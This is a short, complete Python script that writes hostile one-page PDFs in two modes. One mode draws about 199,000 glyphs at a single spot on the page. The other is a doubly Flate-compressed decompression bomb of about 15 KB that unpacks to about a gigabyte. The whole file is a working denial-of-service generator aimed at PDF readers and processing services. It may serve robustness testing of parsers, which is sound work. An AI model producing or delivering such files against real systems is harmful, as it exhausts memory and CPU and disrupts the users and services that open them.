#!/usr/bin/env python3
"""Writes a one-page PDF that costs its reader much work for its size.
  one-spot OUTPUT [WORDS]  WORDS one-letter words (default 199000, just within what a page
                           may give) all drawn at one spot of the page, in a page stream
                           packed with /FlateDecode (about 10 KB)
  bomb OUTPUT [MB]         a page stream that unpacks to MB megabytes (default 1000) of
                           blanks, packed twice with /FlateDecode (about 15 KB)
Usage: make-hostile-pdf.py one-spot|bomb OUTPUT [COUNT]"""
import sys
import zlib


def pdf_of(content_stream, filters):
    """A PDF of one Helvetica page whose contents are the given (already packed) stream."""
    objects = [
        b"<< /Type /Catalog /Pages 2 0 R >>",
        b"<< /Type /Pages /Count 1 /Kids [3 0 R] >>",
        b"<< /Type /Page /Parent 2 0 R /MediaBox [0 0 595 842] "
        b"/Resources << /Font << /F1 5 0 R >> >> /Contents 4 0 R >>",
        b"<< /Length %d /Filter [%s] >>\nstream\n" % (len(content_stream), filters)
        + content_stream + b"\nendstream",
        b"<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>",
    ]
    out = bytearray(b"%PDF-1.4\n")
    offsets = []
    for number, body in enumerate(objects, 1):
        offsets.append(len(out))
        out += b"%d 0 obj\n" % number + body + b"\nendobj\n"
    table = len(out)
    out += b"xref\n0 %d\n0000000000 65535 f \n" % (len(objects) + 1)
    for offset in offsets:
        out += b"%010d 00000 n \n" % offset
    out += b"trailer\n<< /Size %d /Root 1 0 R >>\nstartxref\n%d\n%%%%EOF\n" % (
        len(objects) + 1, table)
    return bytes(out)


def one_spot(words):
    # Every word is placed anew at the same point: one pile of glyphs.
    word = b"1 0 0 1 300 400 Tm (w) Tj\n"
    return pdf_of(zlib.compress(b"BT /F1 10 Tf\n" + word * words + b"ET\n", 9), b"/FlateDecode")


def bomb(megabytes):
    # Packed once in pieces (the whole would not fit in memory), then packed again.
    packer = zlib.compressobj(9)
    piece = b" " * (1 << 20)
    once = bytearray()
    for _ in range(megabytes):
        once += packer.compress(piece)
    once += packer.flush()
    return pdf_of(zlib.compress(bytes(once), 9), b"/FlateDecode /FlateDecode")


def main():
    if len(sys.argv) not in (3, 4) or sys.argv[1] not in ("one-spot", "bomb"):
        sys.exit(__doc__)
    kind, output = sys.argv[1], sys.argv[2]
    count = int(sys.argv[3]) if len(sys.argv) == 4 else None
    data = one_spot(count or 199000) if kind == "one-spot" else bomb(count or 1000)
    with open(output, "wb") as out:
        out.write(data)


if __name__ == "__main__":
    main()
